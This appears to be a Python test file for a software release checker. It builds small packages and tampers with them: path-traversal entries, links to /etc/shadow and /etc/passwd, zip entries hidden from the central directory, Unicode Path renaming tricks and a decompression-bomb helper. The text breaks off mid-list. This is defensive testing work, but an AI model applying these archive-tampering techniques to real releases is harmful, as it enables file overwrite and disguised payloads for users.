"""tools/check-release's checks, each shown by a small release made here, then tampered with as
a faulty build or an attacker could: every fault named by the line the check gives for it."""
import bz2
import concurrent.futures
import glob
import gzip
import hashlib
import io
import json
import os
import pathlib
import re
import shutil
import signal
import stat
import struct
import subprocess
import sys
import tarfile
import tempfile
import time
import unittest
import unittest.mock
import uuid
import zipfile
import zlib

from releasing import check_release as check, signature_stamp
from releasing.check_release import check_release
from releasing.describe import Made
from releasing.describe.sbom import sbom
from releasing.describe.scoop import write_scoop
from releasing.describe.winget import write_winget
from releasing.environment import tool_environment
from releasing.facts import static_runtimes
from releasing.processes import Processes, Steps
from releasing.release_files import recorded_names
from releasing.signature_stamp import (EXPLICIT_0, SEQUENCE, SET, TIMESTAMP_TOKEN, UNSIGNED_ATTRIBUTES, children,
                                       element, encoded)
from releasing.toolchain import PRELOADED
from zip_tamper import hide_a_local_entry

PROJECT = pathlib.Path(__file__).resolve().parents[2]
LINUX_PROGRAM = b"\x7fELF a stand-in for the Linux program\n"
TOP = "computername-1.0-Linux"
DEB, TARBALL, ZIP, MSI = ("computername_1.0_amd64.deb", f"{TOP}.tar.gz", "computername-1.0-win64.zip",
                          "computername-1.0-win64.msi")


def tiny_pe():
    """A PE32+ console program of one section that only returns: enough for osslsigncode."""
    dos = b"MZ" + bytes(58) + struct.pack("<I", 0x40)
    coff = struct.pack("<HHIIIHH", 0x8664, 1, 0, 0, 0, 240, 0x22)
    optional = struct.pack("<HBBIIIIIQIIHHHHHHIIIIHHQQQQII", 0x20B, 14, 0, 0x200, 0, 0, 0x1000, 0x1000,
                           0x140000000, 0x1000, 0x200, 6, 0, 0, 0, 6, 0, 0, 0x2000, 0x200, 0, 3, 0x8160,
                           0x100000, 0x1000, 0x100000, 0x1000, 0, 16) + bytes(16 * 8)
    section = struct.pack("<8sIIIIIIHHI", b".text", 1, 0x1000, 0x200, 0x200, 0, 0, 0, 0, 0x60000020)
    headers = dos + b"PE\0\0" + coff + optional + section
    return headers.ljust(0x200, b"\0") + b"\xc3".ljust(0x200, b"\0")


WINDOWS_PROGRAM = tiny_pe()


def file(name, data, mode=0o644):
    return {"name": name, "kind": "file", "data": data, "mode": mode}


def link(name, target, kind="link"):
    return {"name": name, "kind": kind, "target": target}


def unicode_path(stored, second):
    """An Info-ZIP Unicode Path extra field, naming SECOND for an entry stored as STORED."""
    data = struct.pack("<BI", 1, zlib.crc32(stored.encode())) + second.encode()
    return struct.pack("<HH", 0x7075, len(data)) + data


class Release:
    """A release folder's contents, as lists of entries to be packed, and the programs the SBOM
    names."""

    def __init__(self):
        # As packaging/contents.txt has them, the program first.
        self.deb = [file("usr/bin/computername", LINUX_PROGRAM, 0o755),
                    file("usr/share/doc/computername/copyright", b"MIT\n"),
                    file("usr/share/lintian/overrides/computername", b"computername: a-tag\n"),
                    file("usr/share/man/man1/computername.1.gz", b"manual\n"),
                    file("usr/share/doc/computername/THIRD-PARTY-NOTICES", b"notices\n"),
                    file("usr/share/doc/computername/changelog.gz", b"changes\n")]
        self.tarball = [file(f"{TOP}/bin/computername", LINUX_PROGRAM, 0o755),
                        file(f"{TOP}/share/doc/computername/copyright", b"MIT\n"),
                        file(f"{TOP}/share/lintian/overrides/computername", b"computername: a-tag\n"),
                        file(f"{TOP}/share/man/man1/computername.1.gz", b"manual\n"),
                        file(f"{TOP}/share/doc/computername/THIRD-PARTY-NOTICES", b"notices\n"),
                        file(f"{TOP}/share/doc/computername/changelog.gz", b"changes\n"),
                        *({"name": f"{TOP}/{folder}/", "kind": "folder", "mode": 0o755}
                          for folder in ("bin", "share", "share/doc", "share/doc/computername", "share/lintian",
                                         "share/lintian/overrides", "share/man", "share/man/man1"))]
        self.zip = [file("LICENSE.txt", b"MIT\n"), {"name": "bin/", "kind": "folder"},
                    file("bin/computername.exe", WINDOWS_PROGRAM, 0o755), file("THIRD-PARTY-NOTICES.txt", b"notices\n")]
        self.msi = [file("computername.exe", WINDOWS_PROGRAM), file("LICENSE.txt", b"MIT\n"),
                    file("THIRD-PARTY-NOTICES.txt", b"notices\n")]
        self.built = {"computername": LINUX_PROGRAM, "computername.exe": WINDOWS_PROGRAM}
        # The .deb's control files beside control, by name: (data, mode).
        self.deb_control = {}
        # Beside the packages, as a release made with an address has them; then its build record.
        # (the winget and Scoop manifests, as the packaging makes them of the packages, are
        # written with them), and other files.
        self.others = {}
        self.environment = {"SOURCE_DATE_EPOCH": "1700000000", "COMPUTERNAME_RELEASE_URL": "https://example.org/c/1.0",
                            "COMPUTERNAME_WINGET_ID": "Example.Computername"}
        self.left_out = set()
        self.sign_msi = None
        # SIGN_SUMS(folder): SHA256SUMS.p7s written, as a signed release writes it.
        self.sign_sums = None
        # Fields of the .deb's control file given other values (None: left out).
        self.control_changes = {}
        # msibuild's SQL, run on the MSI once it is built.
        self.msi_queries = []
        # What is done to the packages once written, each FUNCTION(folder); and to the manifests.
        self.afterwards = []
        self.after_describing = []

    def write(self, folder):
        folder.mkdir()
        writers = {DEB: lambda path: write_deb(path, self.deb, self.deb_control, self.control_changes),
                   TARBALL: lambda path: write_tarball(path, self.tarball),
                   ZIP: lambda path: write_zip(path, self.zip),
                   MSI: lambda path: write_msi(path, self.msi, self.msi_queries)}
        for name, write in writers.items():
            if name not in self.left_out:
                write(folder / name)
        if self.sign_msi:
            self.sign_msi(folder / MSI)
        for change in self.afterwards:
            change(folder)
        write_sbom(folder, self.built, self.environment)
        write_manifests(folder, self.environment, self.left_out)
        for name, data in self.others.items():
            (folder / name).parent.mkdir(exist_ok=True)
            (folder / name).write_bytes(data)
        for change in self.after_describing:
            change(folder)
        write_record(folder, self.environment)
        write_sums(folder)
        if self.sign_sums:
            self.sign_sums(folder)
        return folder


def write_sbom(folder, built, environment):
    """computername-1.0.cdx.json as the packaging makes it of the programs BUILT (by name), each
    linking in the runtimes that the table names for its system, of the stand-in packages
    RUNTIME_SOURCES."""
    with tempfile.TemporaryDirectory() as programs:
        executables = []
        for ref, ending, system, description in check.SBOM_PROGRAMS:
            path = pathlib.Path(programs, ref)
            path.write_bytes(built[check.PACKAGES[ending]])
            runtimes = [{**RUNTIME_SOURCES[runtime.archive], "licence": runtime.terms}
                        for runtime in static_runtimes(PROJECT) if runtime.terms and runtime.where in ("any", system)]
            executables.append((ref, check.PACKAGES[ending], path, description, runtimes))
        bom = sbom(check.release_facts("1.0", environment["SOURCE_DATE_EPOCH"]), Made(None, False, [], ""), executables,
                   int(environment["SOURCE_DATE_EPOCH"]), "0" * 40)
    (folder / "computername-1.0.cdx.json").write_text(json.dumps(bom, indent=2) + "\n")


# The Debian sources of each runtime archive linked in, as the builds find them.
RUNTIME_SOURCES = {
    "libstdc++.a": {"package": "gcc-12", "version": "12.2.0-14+deb12u1", "built_from": []},
    "libmingwex.a": {"package": "mingw-w64", "version": "10.0.0-3", "built_from": []},
    "libc.a": {"package": "glibc", "version": "2.36-9+deb12u14", "built_from": []},
}


def write_manifests(folder, environment, left_out=()):
    """The winget and Scoop manifests, as the packaging makes them of the zip and the MSI in
    FOLDER, for a release made with ENVIRONMENT; where a package is LEFT_OUT, what its manifests
    are is not checked."""
    release_url = environment.get("COMPUTERNAME_RELEASE_URL")
    if not release_url:
        return
    facts = check.release_facts("1.0", environment["SOURCE_DATE_EPOCH"])
    winget_id = environment.get("COMPUTERNAME_WINGET_ID")
    for name in recorded_names("1.0", release_url, winget_id):
        if name.startswith(("scoop.", "winget.")):
            (folder / name).write_bytes(b"{}\n")
    if ZIP not in left_out:
        write_scoop(folder, facts, folder / ZIP, release_url)
    if MSI not in left_out:
        write_winget(Steps(Processes(), None, tool_environment(folder.parent)), folder, facts, folder / MSI, release_url,
                     winget_id)


def write_record(folder, environment):
    """computername-1.0.buildinfo as a release writes it, naming every file that a release made
    with ENVIRONMENT holds, with its SHA-256 and size (those missing with a sum of zeros)."""
    names = recorded_names("1.0", environment.get("COMPUTERNAME_RELEASE_URL"), environment.get("COMPUTERNAME_WINGET_ID"))
    sums = [f" {check.sha256(folder / name)} {(folder / name).stat().st_size} {name}" if (folder / name).is_file()
            else f" {'0' * 64} 0 {name}" for name in names]
    (folder / "computername-1.0.buildinfo").write_text("\n".join([
        "Format: 1.0", "Source: computername", "Version: 1.0", "Checksums-Sha256:", *sums, "Build-Origin: Debian",
        "Build-Architecture: amd64", "X-Debian-Release: 12.11", f"X-Source-Tree: {'0' * 40}",
        "Installed-Build-Depends:", " base-files (= 12.4+deb12u11)", "Environment:",
        *(f" {name}={value}" for name, value in environment.items())]) + "\n")


def write_sums(folder):
    """SHA256SUMS, as the release writes it."""
    files = sorted(path.relative_to(folder).as_posix() for path in folder.rglob("*")
                   if path.is_file() and path.name != "SHA256SUMS")
    (folder / "SHA256SUMS").write_text("".join(f"{check.sha256(folder / name)}  {name}\n" for name in files))


def control_file(**changes):
    """The .deb's control file, as packaging/debian/control-fields gives it, for version 1.0; with
    CHANGES, fields given other values, or None for left out."""
    values = {"{version}": "1.0", "{maintainer}": "A Tester <t@example.org>", "{size}": "1",
              "{built-using}": "gcc-12 (= 12.2.0-14+deb12u1), glibc (= 2.36-9+deb12u14)"}
    fields = {name: values.get(value, value) for name, value in check.packaging_control_fields().items()}
    fields.update(changes)
    return "".join(f"{name}: {value}\n" for name, value in fields.items() if value is not None)


def write_deb(path, entries, control_files, control_changes=None):
    with tempfile.TemporaryDirectory() as tree:
        tree = pathlib.Path(tree)
        (tree / "DEBIAN").mkdir()
        (tree / "DEBIAN/control").write_text(control_file(**(control_changes or {})))
        (tree / "DEBIAN/control").chmod(0o644)
        # As dpkg-deb's callers write it, unless the row gives its own.
        if "md5sums" not in control_files:
            (tree / "DEBIAN/md5sums").write_text("".join(f"{hashlib.md5(entry['data']).hexdigest()}  {entry['name']}\n"
                                                         for entry in entries if entry["kind"] == "file"))
        for name, (data, mode) in control_files.items():
            if isinstance(data, str):
                # A link, to DATA.
                (tree / "DEBIAN" / name).symlink_to(data)
                continue
            (tree / "DEBIAN" / name).write_bytes(data)
            (tree / "DEBIAN" / name).chmod(mode)
        for entry in entries:
            placed = tree / entry["name"]
            placed.parent.mkdir(parents=True, exist_ok=True)
            if entry["kind"] == "file":
                placed.write_bytes(entry["data"])
                placed.chmod(entry["mode"])
            elif entry["kind"] == "link":
                placed.symlink_to(entry["target"])
            else:
                os.link(tree / entry["target"], placed)
        # Folders as root's umask makes them, whatever the caller's.
        for folder in [tree, *(path for path in tree.rglob("*") if path.is_dir() and not path.is_symlink())]:
            folder.chmod(0o755)
        # As packaging/finish-packages.cmake builds it.
        subprocess.run(["dpkg-deb", "--root-owner-group", "-Zgzip", "--build", tree, path], check=True,
                       capture_output=True)


def md5sums(entries, **changed):
    """The .deb's md5sums for ENTRIES, with the MD5 of each file named in CHANGED as given."""
    return "".join(f"{changed.get(entry['name'], hashlib.md5(entry['data']).hexdigest())}  {entry['name']}\n"
                   for entry in entries if entry["kind"] == "file").encode()


# A zip's headers, field by field: what each of its local headers and central headers holds.
LOCAL_FIELDS = struct.Struct("<4sHHHHHIIIHH")
CENTRAL_FIELDS = struct.Struct("<4sHHHHHHIIIHHHHHII")
LOCAL_NAMES = ("signature", "version", "flags", "method", "time", "date", "crc", "packed", "size", "name_length",
               "extra_length")
CENTRAL_NAMES = ("signature", "made_by", "version", "flags", "method", "time", "date", "crc", "packed", "size",
                 "name_length", "extra_length", "comment_length", "disk", "internal", "attributes", "offset")


def rewrite_zip(path, change):
    """The zip at PATH written again, its entries in their order, after CHANGE(name, local,
    central) has changed the fields of an entry's headers (dicts by LOCAL_NAMES and
    CENTRAL_NAMES, with its "name" and "extra" in each, and its "data" in LOCAL): what zipfile
    will not write. Lengths and offsets are made again; sizes and CRC-32s are as given."""
    raw = path.read_bytes()
    end = raw.rindex(b"PK\5\6")
    (count, _, at) = struct.unpack_from("<HII", raw, end + 10)
    written, directory = bytearray(), bytearray()
    for _ in range(count):
        central = dict(zip(CENTRAL_NAMES, CENTRAL_FIELDS.unpack_from(raw, at)))
        at += CENTRAL_FIELDS.size
        central["name"] = raw[at:at + central["name_length"]]
        central["extra"] = raw[at + central["name_length"]:at + central["name_length"] + central["extra_length"]]
        at += central["name_length"] + central["extra_length"] + central["comment_length"]
        local = dict(zip(LOCAL_NAMES, LOCAL_FIELDS.unpack_from(raw, central["offset"])))
        start = central["offset"] + LOCAL_FIELDS.size
        local["name"] = raw[start:start + local["name_length"]]
        local["extra"] = raw[start + local["name_length"]:start + local["name_length"] + local["extra_length"]]
        start += local["name_length"] + local["extra_length"]
        local["data"] = raw[start:start + local["packed"]]
        change(central["name"].decode(), local, central)
        local.update(name_length=len(local["name"]), extra_length=len(local["extra"]))
        central.update(name_length=len(central["name"]), extra_length=len(central["extra"]), comment_length=0,
                       offset=len(written))
        written += LOCAL_FIELDS.pack(*(local[field] for field in LOCAL_NAMES)) + local["name"] + local["extra"]
        written += local["data"]
        directory += CENTRAL_FIELDS.pack(*(central[field] for field in CENTRAL_NAMES)) + central["name"]
        directory += central["extra"]
    path.write_bytes(bytes(written + directory) + struct.pack("<4sHHHHIIH", b"PK\5\6", 0, 0, count, count,
                                                               len(directory), len(written), 0))


def in_headers(wanted, local=None, central=None, both=None):
    """A CHANGE for rewrite_zip: the entry named WANTED's fields updated, by a dict of each."""
    def change(name, local_fields, central_fields):
        if name == wanted:
            local_fields.update({**(both or {}), **(local or {})})
            central_fields.update({**(both or {}), **(central or {})})
    return change


def smuggled_entry(wanted, name, data):
    """A CHANGE for rewrite_zip: the entry WANTED stored, and a local entry for NAME after its
    data, which its central header counts as its own while its local header gives its own size and
    CRC-32: a reader that streams local headers unpacks NAME, the central directory never names it."""
    def change(given, local, central):
        if given == wanted:
            own = zlib.decompress(local["data"], -15)
            hidden = LOCAL_FIELDS.pack(b"PK\3\4", 20, 0, 0, 0, 0x21, zlib.crc32(data), len(data), len(data),
                                       len(name), 0) + name.encode() + data
            local.update(method=0, data=own + hidden, crc=zlib.crc32(own), packed=len(own), size=len(own))
            central.update(method=0, crc=zlib.crc32(own + hidden), packed=len(own + hidden), size=len(own + hidden))
    return change


def licence_inflating_to(path, size):
    """The zip's licence a deflate stream of SIZE bytes of zeros (made a MiB at a time), its
    headers giving the licence's own size and CRC-32."""
    packer, chunks = zlib.compressobj(9, zlib.DEFLATED, -15), []
    for _ in range(size >> 20):
        chunks.append(packer.compress(bytes(1 << 20)))
    stream = b"".join(chunks) + packer.flush()
    rewrite_zip(path, in_headers("LICENSE.txt", both={"data": stream, "packed": len(stream)}))


def write_tarball(path, entries):
    with tarfile.open(path, "w:gz", format=tarfile.GNU_FORMAT) as archive:
        for entry in entries:
            member = tarfile.TarInfo(entry["name"])
            member.uid, member.uname = entry.get("owner", (0, ""))
            if entry["kind"] == "folder":
                member.type, member.mode = tarfile.DIRTYPE, entry["mode"]
                archive.addfile(member)
                continue
            if entry["kind"] == "file":
                member.size, member.mode = len(entry["data"]), entry["mode"]
                archive.addfile(member, io.BytesIO(entry["data"]))
                continue
            member.type = tarfile.SYMTYPE if entry["kind"] == "link" else tarfile.LNKTYPE
            member.linkname = entry["target"]
            archive.addfile(member)


def write_zip(path, entries):
    with zipfile.ZipFile(path, "w") as archive:
        for entry in entries:
            info = zipfile.ZipInfo(entry["name"])
            info.create_system = entry.get("system", 3)
            info.extra = entry.get("extra", b"")
            if entry["kind"] == "folder":
                info.external_attr = (stat.S_IFDIR | entry.get("mode", 0o755)) << 16 | 0x10
                archive.writestr(info, b"")
            elif entry["kind"] == "link":
                info.external_attr = (stat.S_IFLNK | 0o777) << 16
                archive.writestr(info, entry["target"])
            else:
                # Deflated, as packaging/normalize_archive.py writes a file.
                info.external_attr = (stat.S_IFREG | entry["mode"]) << 16
                info.compress_type = zipfile.ZIP_DEFLATED
                archive.writestr(info, entry["data"])


# The MSI's upgrade code, as cmake/Packaging.cmake fixes it, and another product's.
UPGRADE_CODE, OTHER_UPGRADE_CODE = "81167E16-4812-4EAF-AE92-87DBCB1E2698", "90120000-0030-0000-0000-0000000FF1CE"


def braced(code):
    """A GUID in braces, as a row's expected line gives it before its {folder} is filled in."""
    return "{{" + code + "}}"


# The MSI's product code for version 1.0, as cmake/Packaging.cmake derives it from its upgrade code.
PRODUCT_CODE = str(uuid.uuid5(uuid.UUID(UPGRADE_CODE), "product 1.0")).upper()


def write_msi(path, entries, queries=()):
    """The MSI as the packaging builds it (packaging/windows/build-msi.cmake, with its .wxs), of
    ENTRIES in place of its files; then QUERIES, msibuild's SQL, run on it."""
    windows = PROJECT / "packaging" / "windows"
    with tempfile.TemporaryDirectory() as stage:
        stage = pathlib.Path(stage)
        for entry in entries:
            (stage / entry["name"]).write_bytes(entry["data"])
        built = stage / "build" / path.name
        built.parent.mkdir()
        # Listed as packaging/contents.txt lists a package's files, the program by its role.
        contents = stage / "contents.txt"
        contents.write_text("".join(f"windows {entry['name']} 0644 "
                                    f"{'program' if entry['name'] == 'computername.exe' else 'source/' + entry['name']}\n"
                                    for entry in entries))
        made = subprocess.run(["cmake", f"-DMSI={built}", f"-DWXS={windows / 'computername.wxs'}",
                               f"-DENVIRONMENT_TABLE={windows / 'Environment.idt'}", f"-DCONTENTS={contents}",
                               f"-DSOURCE_DIR={stage}", f"-DBINARY_DIR={stage}", f"-DEXE={stage / 'computername.exe'}",
                               "-DVERSION=1.0", f"-DUPGRADE_CODE={UPGRADE_CODE}",
                               f"-DPRODUCT_CODE={PRODUCT_CODE}",
                               "-DCOMPONENT_GUID=79453637-C79E-41C6-ACF1-6E3E0B145A1F", "-DRELEASE_EPOCH=1700000000",
                               "-DWIXL=wixl", "-DMSIBUILD=msibuild",
                               "-P", windows / "build-msi.cmake"],
                              capture_output=True, env={**os.environ, "SOURCE_DATE_EPOCH": "1700000000"})
        # What went wrong is in its errors, which a failed row would otherwise not show.
        if made.returncode:
            raise RuntimeError(f"build-msi.cmake failed (status {made.returncode}): "
                               f"{made.stderr.decode(errors='replace')}")
        shutil.copyfile(built, path)
    for query in queries:
        subprocess.run(["msibuild", path, "-q", query], check=True, capture_output=True)


def edit_msi_table(path, table, change):
    """TABLE of the MSI at PATH written out by msidump, changed by CHANGE(text) and imported
    again by msibuild: what msibuild's SQL cannot change, such as the summary information."""
    with tempfile.TemporaryDirectory() as work:
        subprocess.run(["msidump", "-d", work, "-t", path], check=True, capture_output=True)
        idt = pathlib.Path(work, f"{table}.idt")
        idt.write_text(change(idt.read_text()))
        subprocess.run(["msibuild", path, "-i", idt.name], cwd=work, check=True, capture_output=True)


def add_msi_stream(path, name, data):
    with tempfile.TemporaryDirectory() as work:
        pathlib.Path(work, name).write_bytes(data)
        subprocess.run(["msibuild", path, "-a", name, name], cwd=work, check=True, capture_output=True)


def cabinet_of(path, entries, renamed=(b"", b"")):
    """The MSI at PATH given the cabinet of another built of ENTRIES, whose File rows it lacks,
    with the file named RENAMED[0] in the cabinet (each file's File Id) named RENAMED[1] there,
    a name of the same length."""
    with tempfile.TemporaryDirectory() as work:
        other = pathlib.Path(work, "other.msi")
        write_msi(other, entries)
        cabinet = subprocess.run(["msiinfo", "extract", other, "computername.cab"], check=True, capture_output=True).stdout
    # The names come before the files' data, each ending in NUL.
    add_msi_stream(path, "computername.cab", cabinet.replace(renamed[0] + b"\0", renamed[1] + b"\0", 1))


def append(path, text):
    with path.open("a") as file:
        file.write(text)


def missing_tools(*tools):
    """Those of TOOLS not here: programs on PATH, and libfaketime, which the MSI's build preloads."""
    return [tool for tool in tools
            if not (glob.glob(PRELOADED) if tool == "libfaketime" else shutil.which(tool))]


# The .deb's long description, as the packaging gives it.
DESCRIPTION = check.packaging_control_fields()["Description"]


# The fixture's licence twice, deflated: a stream that goes on past the licence's size.
DOUBLED_LICENCE = zlib.compress(b"MIT\n" * 2, 9, -15)


# Each row: what the fault is, how it is made, and the lines the check gives for it ({folder} is
# the release's folder). No row but the first fails with another; each is on its own.
ROWS = [
    ("a second, different program in the .deb's sbin",
     lambda r: r.deb.append(file("usr/sbin/computername", LINUX_PROGRAM + b"changed", 0o755)),
     [f"{DEB}: usr/sbin/computername is not the program the SBOM names",
      f"{DEB}: holds 2 programs, not one, usr/bin/computername, usr/sbin/computername",
      f"{DEB}: usr/sbin is not in the packaging's contents",
      f"{DEB}: usr/sbin/computername is not in the packaging's contents"]),
    ("a tarball entry above the package, named as the program",
     lambda r: r.tarball.append(file("../../etc/cron.d/computername", LINUX_PROGRAM, 0o755)),
     [f"{TARBALL}: ../../etc/cron.d/computername has a .. in its name",
      f"{TARBALL}: holds 2 programs, not one, {TOP}/bin/computername, ../../etc/cron.d/computername"]),
    ("a tarball entry with an absolute name",
     lambda r: r.tarball.append(file("/usr/local/bin/computername2", LINUX_PROGRAM, 0o755)),
     [f"{TARBALL}: /usr/local/bin/computername2 has an absolute name"]),
    ("a hard link out of the package, named from the archive's root",
     lambda r: r.tarball.append(link(f"{TOP}/share/doc/computername/x", "../../../../etc/shadow", "hard link")),
     [f"{TARBALL}: {TOP}/share/doc/computername/x is a hard link to ../../../../etc/shadow, outside the package",
      f"{TARBALL}: {TOP}/share/doc/computername/x is not in the packaging's contents"]),
    ("a hard link within the package, named from the archive's root",
     lambda r: r.tarball.append(link(f"{TOP}/share/doc/computername/x", f"{TOP}/share/doc/computername/copyright",
                                     "hard link")),
     [f"{TARBALL}: {TOP}/share/doc/computername/x is not in the packaging's contents"]),
    ("a link to a hard link",
     lambda r: r.tarball.extend([link(f"{TOP}/share/doc/computername/x", f"{TOP}/share/doc/computername/copyright",
                                      "hard link"), link(f"{TOP}/share/doc/computername/y", "x")]),
     [f"{TARBALL}: {TOP}/share/doc/computername/x is not in the packaging's contents",
      f"{TARBALL}: {TOP}/share/doc/computername/y is not in the packaging's contents"]),
    ("a hard link in the .deb, as dpkg-deb writes it",
     lambda r: r.deb.append(link("usr/share/doc/computername/x", "usr/share/doc/computername/copyright", "hard link")),
     [f"{DEB}: usr/share/doc/computername/x is not in the packaging's contents"]),
    ("a hard link named as the program",
     lambda r: r.tarball.append(link(f"{TOP}/bin/computername.cmd", f"{TOP}/share/doc/computername/copyright",
                                     "hard link")),
     [f"{TARBALL}: {TOP}/bin/computername.cmd is a hard link to {TOP}/share/doc/computername/copyright, "
      "not the program",
      f"{TARBALL}: holds 2 programs, not one, {TOP}/bin/computername, {TOP}/bin/computername.cmd",
      f"{TARBALL}: {TOP}/bin/computername.cmd is not in the packaging's contents"]),
    ("a Windows name with a backslash beside the zip's program",
     lambda r: r.zip.append(file("bin\\computername.exe", WINDOWS_PROGRAM, 0o755)),
     [f"{ZIP}: bin\\computername.exe has a \\ in its name",
      f"{ZIP}: holds 2 programs, not one, bin/computername.exe, bin\\computername.exe"]),
    ("a .com beside the zip's program",
     lambda r: r.zip.append(file("bin/computername.com", WINDOWS_PROGRAM, 0o755)),
     [f"{ZIP}: holds 2 programs, not one, bin/computername.exe, bin/computername.com",
      f"{ZIP}: bin/computername.com is not in the packaging's contents: a program, library or manifest, which Windows loads beside the program"]),
    ("a program named as Windows reads it: no case, no trailing dot or space",
     lambda r: r.zip.append(file("Tools/ComputerName.BAT. ", b"@echo off\r\n")),
     [f"{ZIP}: Tools/ComputerName.BAT.  is not the program the SBOM names",
      f"{ZIP}: holds 2 programs, not one, bin/computername.exe, Tools/ComputerName.BAT. ",
      f"{ZIP}: Tools/ComputerName.BAT.  is not in the packaging's contents: a name ending in a dot or a space, which Windows drops"]),
    ("an absolute link in the .deb",
     lambda r: r.deb.append(link("usr/share/doc/computername/notes", "/etc/passwd")),
     [f"{DEB}: usr/share/doc/computername/notes is a link to /etc/passwd, an absolute path",
      f"{DEB}: usr/share/doc/computername/notes is not in the packaging's contents"]),
    ("an absolute link in the zip, which its mode alone says, made on another system",
     lambda r: r.zip.append(dict(link("notes", "/etc/passwd"), system=0)),
     [f"{ZIP}: notes is a link to /etc/passwd, an absolute path",
      f"{ZIP}: notes is not in the packaging's contents"]),
    ("the tarball's program a link (program-is-a-link)",
     lambda r: r.tarball.__setitem__(0, link(f"{TOP}/bin/computername", "/build/release/computername")),
     [f"{TARBALL}: {TOP}/bin/computername is a link to /build/release/computername, an absolute path",
      f"{TARBALL}: {TOP}/bin/computername is a link to /build/release/computername, not the program",
      f"{TARBALL}: {TOP}/bin/computername is a link, where the packaging puts a file"]),
    ("the zip's program not the one built (another-program)",
     lambda r: r.zip.__setitem__(2, file("bin/computername.exe", WINDOWS_PROGRAM + b"\0", 0o755)),
     [f"{ZIP}: bin/computername.exe is not the program the SBOM names"]),
    ("the MSI's program not the one built",
     lambda r: r.msi.__setitem__(0, file("computername.exe", WINDOWS_PROGRAM + b"\0")),
     [f"{MSI}: computername/computername.exe is not the program the SBOM names"]),
    ("a script beside the MSI's program",
     lambda r: r.msi.append(file("computername.cmd", b"@echo off\r\n")),
     [f"{MSI}: computername/computername.cmd is not the program the SBOM names",
      f"{MSI}: holds 2 programs, not one, computername/computername.exe, computername/computername.cmd",
      f"{MSI}: computername/computername.cmd is not in the packaging's contents: a program, library or manifest, which Windows loads beside the program",
      f"{MSI}: table File has a row that the packaging does not write: 'computername.cmd\\tProgram\\tcomputername.cmd\\t11\\t\\t\\t512\\t4'",
      f"{MSI}: table Media has a row that the packaging does not write: '1\\t4\\t\\t#computername.cab\\t\\t'",
      f"{MSI}: table Media lacks a row that the packaging writes, '1\\t3\\t\\t#computername.cab\\t\\t'",
      f"{MSI}: table MsiFileHash has a row that the packaging does not write: 'computername.cmd\\t0\\t-1545271911\\t-1898090948\\t-2137524811\\t-562774097'"]),
    ("the Linux program in the zip, under the Windows name",
     lambda r: r.zip.__setitem__(2, file("bin/computername.exe", LINUX_PROGRAM, 0o755)),
     [f"{ZIP}: bin/computername.exe is not the program the SBOM names"]),
    ("a relative link out of the .deb (link-outside)",
     lambda r: r.deb.append(link("usr/share/doc/computername/notes", "../../../../../etc/passwd")),
     [f"{DEB}: usr/share/doc/computername/notes is a link to ../../../../../etc/passwd, outside the package",
      f"{DEB}: usr/share/doc/computername/notes is not in the packaging's contents"]),
    ("a link to a file of the system's, not the package's",
     lambda r: r.deb.append(link("usr/share/doc/computername/notes", "../../../../etc/passwd")),
     [f"{DEB}: usr/share/doc/computername/notes is a link to ../../../../etc/passwd, "
      "which the package does not hold",
      f"{DEB}: usr/share/doc/computername/notes is not in the packaging's contents"]),
    ("a link placed outside the package (link-placed-outside)",
     lambda r: r.tarball.append(link("../notes", "notes")),
     [f"{TARBALL}: ../notes has a .. in its name"]),
    ("a link that leads out through another link",
     lambda r: r.tarball.extend([link(f"{TOP}/share/up", "../.."), link(f"{TOP}/share/doc/notes", "../up/../etc/passwd")]),
     [f"{TARBALL}: {TOP}/share/doc/notes is a link to ../up/../etc/passwd, outside the package",
      f"{TARBALL}: {TOP}/share/up is not in the packaging's contents",
      f"{TARBALL}: {TOP}/share/doc/notes is not in the packaging's contents"]),
    ("an entry placed through a link",
     lambda r: r.tarball.extend([link(f"{TOP}/share/out", "doc"), file(f"{TOP}/share/out/x", b"x\n")]),
     [f"{TARBALL}: {TOP}/share/out/x lies under the link {TOP}/share/out, not in a folder",
      f"{TARBALL}: {TOP}/share/out is not in the packaging's contents",
      f"{TARBALL}: {TOP}/share/out/x is not in the packaging's contents"]),
    ("a link within the package",
     lambda r: r.tarball.append(link(f"{TOP}/share/doc/computername/LICENSE", "copyright")),
     [f"{TARBALL}: {TOP}/share/doc/computername/LICENSE is not in the packaging's contents"]),
    ("the lintian override made executable",
     lambda r: r.deb.__setitem__(2, file("usr/share/lintian/overrides/computername", b"x\n", 0o755)),
     [f"{DEB}: usr/share/lintian/overrides/computername is not the program the SBOM names",
      f"{DEB}: holds 2 programs, not one, usr/bin/computername, usr/share/lintian/overrides/computername",
      f"{DEB}: usr/share/lintian/overrides/computername has mode 0755, not 0644 as the packaging gives it"]),
    ("a program placed where the lintian override is, not executable",
     lambda r: r.tarball.__setitem__(2, file(f"{TOP}/share/lintian/overrides/computername", LINUX_PROGRAM)),
     [f"{TARBALL}: holds 2 programs, not one, {TOP}/bin/computername, {TOP}/share/lintian/overrides/computername"]),
    ("no program in the tarball",
     lambda r: r.tarball.pop(0),
     [f"{TARBALL}: holds 0 programs, not one",
      f"{TARBALL}: holds no {TOP}/bin/computername, which the packaging puts there"]),
    ("a release folder without its MSI",
     lambda r: r.left_out.add(MSI),
     [f"computername-1.0.buildinfo: names {MSI}, which the release does not hold",
      "{folder}: holds 0 .msi packages, not one"]),
    ("a release folder without its .deb",
     lambda r: r.left_out.add(DEB),
     [f"computername-1.0.buildinfo: names {DEB}, which the release does not hold",
      "{folder}: holds 0 .deb packages, not one"]),
    ("a zip entry that unzip writes as the program, by its Unicode Path field",
     lambda r: r.zip.append(dict(file("x.txt", b"MZ not the program\n"),
                                 extra=unicode_path("x.txt", "bin/computername.exe"))),
     [f"{ZIP}: x.txt carries a second name, bin/computername.exe, in an Info-ZIP Unicode Path field",
      f"{ZIP}: bin/computername.exe is not the program the SBOM names",
      f"{ZIP}: holds 2 programs, not one, bin/computername.exe, bin/computername.exe",
      f"{ZIP}: bin/computername.exe is given twice"]),
    ("a Unicode Path field that unzip would not take, for the CRC-32 of another name",
     lambda r: r.zip.append(dict(file("x.txt", b"notes\n"), extra=unicode_path("y.txt", "../notes.txt"))),
     [f"{ZIP}: x.txt carries a second name, ../notes.txt, in an Info-ZIP Unicode Path field",
      f"{ZIP}: x.txt is not in the packaging's contents"]),
    ("a postinst, which dpkg runs as root",
     lambda r: r.deb_control.__setitem__("postinst", (b"#!/bin/sh\ntouch /tmp/ran\n", 0o755)),
     [f"{DEB}: control archive: postinst is not control or md5sums, the only files it may hold"]),
    ("triggers, which dpkg acts on",
     lambda r: r.deb_control.__setitem__("triggers", (b"interest-noawait /usr/bin\n", 0o644)),
